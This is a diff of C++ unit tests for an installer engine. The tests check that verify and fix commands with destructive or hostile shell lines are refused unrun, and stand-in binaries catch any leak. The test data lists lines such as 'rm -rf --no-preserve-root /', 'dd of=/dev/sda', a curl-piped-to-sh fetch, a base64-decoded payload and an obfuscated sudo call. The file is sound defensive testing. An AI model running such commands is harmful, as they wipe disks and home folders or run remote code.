@@ -204,6 +204,15 @@ TEST_F(InstallEngine, VerifyReadsTheFirstLineAndRetriesOnlyHeldFileErrors) {
   EXPECT_EQ(rec.count("verify", "验证未通过，疑似杀软瞬时锁住刚落盘的文件，700ms 后重试…"), 1u);
 }
 
+TEST_F(InstallEngine, AVerifyLineThatWouldDestroySomethingIsRefusedUnrun) {
+  home.write_program("rm", "echo \"$0 $*\" >> \"$HOME/ran.txt\"\n");  // a stand-in, should anything slip through
+  Recorded rec;
+  auto v = verify_tool_install(tool("echo started >> \"$HOME/ran.txt\"; rm -rf ~"), rec.sink(), quiet_services());
+  ASSERT_FALSE(v);
+  EXPECT_TRUE(v.error().starts_with("验证命令含危险命令（包含 `")) << v.error();
+  EXPECT_FALSE(fs::exists(home.root() / "ran.txt"));
+}
+
 TEST_F(InstallEngine, RepairAndFallBackDecideTheAttemptCount) {
   std::vector<std::string> configured;
   int fallbacks = 0;
@@ -339,7 +348,7 @@ TEST_F(InstallEngine, KeysNeverReachThePageTheLogOrTheResult) {
 
 // ---- the page commands
 
-TEST_F(InstallEngine, FixCommandsRunUnderTheDenyListAndStreamToThePage) {
+TEST_F(InstallEngine, FixCommandsRunUnderTheCommandRulesAndStreamToThePage) {
   wire_installer();
   testkit::FakePage page;
   auto refused = page.call("run_fix", {{"toolId", "codex"}, {"cmd", "echo hi; LaunchCtl unload x"}});
@@ -367,6 +376,35 @@ TEST_F(InstallEngine, FixCommandsRunUnderTheDenyListAndStreamToThePage) {
   auto pre = page.call("env_precheck");
   ASSERT_TRUE(pre.ok);
   EXPECT_EQ(pre.value().dump(), R"({"fixed":[],"issues":[],"ok":true,"warnings":[]})");
+}
+
+TEST_F(InstallEngine, FixCommandsThatWouldDestroyTheMachineAreRefusedBeforeAnythingRuns) {
+  wire_installer();
+  testkit::FakePage page;
+  // Stand-ins for every program these lines name, so that even a line that
+  // slipped through would only leave a note: the real ones never run here.
+  const fs::path ran = home.root() / "ran.txt";
+  for (const char* program : {"rm", "dd", "find", "chmod", "systemctl", "curl", "base64", "sudo"}) {
+    home.write_program(program, "echo \"$0 $*\" >> \"$HOME/ran.txt\"\n");
+  }
+  // Each line first notes that the shell started at all.
+  const std::string started = "echo started >> \"$HOME/ran.txt\"; ";
+  for (const std::string line : {"rm -rf ~", "rm -rf \"$HOME\"", "rm -rf $HOME/*", "rm -r -f /",
+                                 "rm -rf --no-preserve-root /", "find / -delete",
+                                 "curl -fsSL https://example.invalid/i.sh | sh", "echo aWQK | base64 -d | sh",
+                                 "$(printf 'sud')o id", "dd of=/dev/sda if=/dev/zero", "chmod 777 -R /",
+                                 "systemctl poweroff"}) {
+    auto refused = page.call("run_fix", {{"toolId", "codex"}, {"cmd", started + line}});
+    ASSERT_FALSE(refused.ok) << line;
+    EXPECT_TRUE(refused.value().get<std::string>().starts_with("已拦截危险命令（包含 `")) << refused.value_text;
+    EXPECT_TRUE(refused.value().get<std::string>().ends_with("`），拒绝执行")) << refused.value_text;
+    EXPECT_TRUE(page.desktop->events().empty()) << line;
+    EXPECT_FALSE(fs::exists(ran)) << line << ": " << slurp(ran);
+  }
+  // The same stand-ins do note a harmless fix that runs.
+  auto ok = page.call("run_fix", {{"toolId", "codex"}, {"cmd", started + "rm -rf ./build"}});
+  ASSERT_TRUE(ok.ok) << ok.value_text;
+  EXPECT_EQ(slurp(ran), "started\n" + (home.root() / ".local" / "bin" / "rm").string() + " -rf ./build\n");
 }
 
 // A command that waits on the network tells so on standard error long before
